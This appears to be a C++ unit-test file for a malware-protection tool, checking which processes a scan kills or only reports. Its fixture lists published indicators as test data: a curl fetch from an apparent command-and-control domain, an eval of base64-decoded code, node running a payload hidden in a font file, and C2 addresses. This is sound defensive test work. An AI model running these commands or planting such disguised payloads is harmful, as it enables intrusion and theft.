// rookhollow:allow-signatures (this file holds published indicators)
// Which running processes the response kills: the host checks over a fake process and
// connection table with the built-in indicators, then the response of `scan --fix` and of an
// interactive scan.
#include <gtest/gtest.h>

#include <map>
#include <string>

#include "findings/reasons.h"
#include "fixture.h"
#include "scan/system.h"
#include "ui/ui.h"

namespace rookhollow::protect {
namespace {

using findings::Severity;
using testing::ProtectTest;

struct ProcCase {
  int64_t pid;
  const char* name;
  const char* cmd;
  Severity severity;
  bool killed;
};

// A viewer, pager, editor or search tool that names a host, an address or a payload path is
// reported and left running; a payload that runs is killed.
constexpr ProcCase kCases[] = {
    {101, "tail", "tail -f notes/sfrclak.com.txt", Severity::kHigh, false},
    {102, "less", "less notes/216.126.236.244.log", Severity::kHigh, false},
    {103, "vim", "vim notes/sfrclak.com.txt", Severity::kHigh, false},
    {104, "code", "/usr/share/code/code notes/216.126.236.244.md", Severity::kHigh, false},
    {105, "grep", "grep -q -e 216.126.236.244 -", Severity::kHigh, false},
    {106, "rg", "rg -n sfrclak.com", Severity::kHigh, false},
    {107, "grep", "grep -rn node public/fonts/fa-solid-3.woff2 .", Severity::kHigh, false},
    {108, "cat", "cat /tmp/ld.py", Severity::kHigh, false},
    {109, "nano", "nano vscode-bootstrapper.vercel.app/settings/linux.txt", Severity::kHigh, false},
    // readers started by a quoted path or from an application bundle whose folders hold blanks
    {110, "Code.exe", "\"C:\\Program Files\\Microsoft VS Code\\Code.exe\" notes\\sfrclak.com.txt",
     Severity::kHigh, false},
    {111, "sublime_text",
     "/Applications/Sublime Text.app/Contents/MacOS/sublime_text notes/sfrclak.com.txt",
     Severity::kHigh, false},
    {112, "vim", "/usr/bin/vim notes.app/Contents/sfrclak.com", Severity::kHigh, false},
    // the payload itself
    {201, "node", "node public/fonts/fa-solid-3.woff2", Severity::kCritical, true},
    {202, "node", "node -e global['_V']='8-ab';eval(atob(x))", Severity::kCritical, true},
    {203, "curl", "curl -s http://sfrclak.com/p", Severity::kCritical, true},
    // a broad indicator alone, outside a reader tool: reported at the design's level, not killed
    {204, "python3", "python3 /tmp/ld.py", Severity::kCritical, false},
    // a payload that gave itself a reader's name (Linux lets a process rewrite it)
    {206, "tail", "node public/fonts/fa-solid-3.woff2", Severity::kCritical, true},
    {207, "less", "/usr/bin/node -e global['_V']='8-ab';eval(atob(x))", Severity::kCritical, true},
    {208, "vim", "/usr/bin/node /tmp/vim sfrclak.com", Severity::kCritical, true},
    // a program whose name only resembles a reader tool
    {205, "tailwind", "tailwind --watch sfrclak.com", Severity::kCritical, true},
    // holds a connection to a command-and-control address (below)
    {301, "node", "node /tmp/beacon.js", Severity::kCritical, true},
    {302, "tail", "tail -f /var/log/syslog", Severity::kCritical, true},
};

class ProcessKillTest : public ProtectTest {
 protected:
  void SetUp() override {
    ProtectTest::SetUp();
    auto bundled = iocs::Parse(iocs::Bundled(), "bundled");
    ASSERT_TRUE(bundled) << bundled.error().message;
    iocs_ = *bundled;
    for (const auto& c : kCases) host_->procs.push_back({c.pid, 1, c.name, c.cmd});
    host_->tcp = {{"ESTABLISHED", "216.126.236.244", 443, 301},
                  {"ESTABLISHED", "166.88.54.158", 80, 302}};
  }

  findings::Findings Found() {
    ui::UI quiet = ui::New(true, true);
    scan::System sys{info_, quiet, *iocs_};
    return sys.Quick();
  }

  // The worst severity each PID got and whether a kill was sent to it.
  void Check(const findings::Findings& found) {
    std::map<int64_t, Severity> worst;
    for (const auto& f : found) {
      auto [it, fresh] = worst.emplace(f->Meta.PID, f->Severity);
      if (!fresh && f->Severity > it->second) it->second = f->Severity;
    }
    std::map<int64_t, int> signals;
    for (const auto& [pid, cmd] : host_->Signals()) ++signals[pid];
    for (const auto& c : kCases) {
      SCOPED_TRACE(c.cmd);
      ASSERT_TRUE(worst.contains(c.pid));
      EXPECT_EQ(findings::String(worst[c.pid]), findings::String(c.severity));
      EXPECT_EQ(signals.contains(c.pid), c.killed);
    }
  }
};

TEST_F(ProcessKillTest, FixKillsOnlyARunningPayload) {
  auto found = Found();
  Make()->Respond(found, true, true, {});
  Check(found);
  for (const auto& f : found) {
    if (f->Meta.PID != 101 || f->Category != "malicious_process") continue;
    EXPECT_FALSE(f->Meta.Kill);
    EXPECT_EQ(f->Action, "");
    EXPECT_EQ(f->Meta.Matched, "sfrclak.com");
    EXPECT_EQ(f->Meta.Evidence[1],
              std::string(findings::kReaderOperandEvidence) +
                  "tail (a file it shows or a pattern it searches for), which runs nothing it "
                  "names: reported, not killed");
    EXPECT_EQ(findings::WhyAction(*f),
              "Not killed: \"sfrclak.com\" is only a file this viewer, editor or search tool "
              "shows or a pattern it searches for, and it runs nothing it names; review what it "
              "reads.");
  }
}

// An interactive scan asks about files; it kills on the same facts as --fix and asks nothing
// about a process.
TEST_F(ProcessKillTest, InteractiveScanKillsOnTheSameFacts) {
  auto found = Found();
  int asked = 0;
  Make()->Respond(found, true, false, [&](const findings::Finding&, std::string_view) {
    ++asked;
    return std::string("keep");
  });
  Check(found);
  EXPECT_EQ(asked, 0);
}

}  // namespace
}  // namespace rookhollow::protect
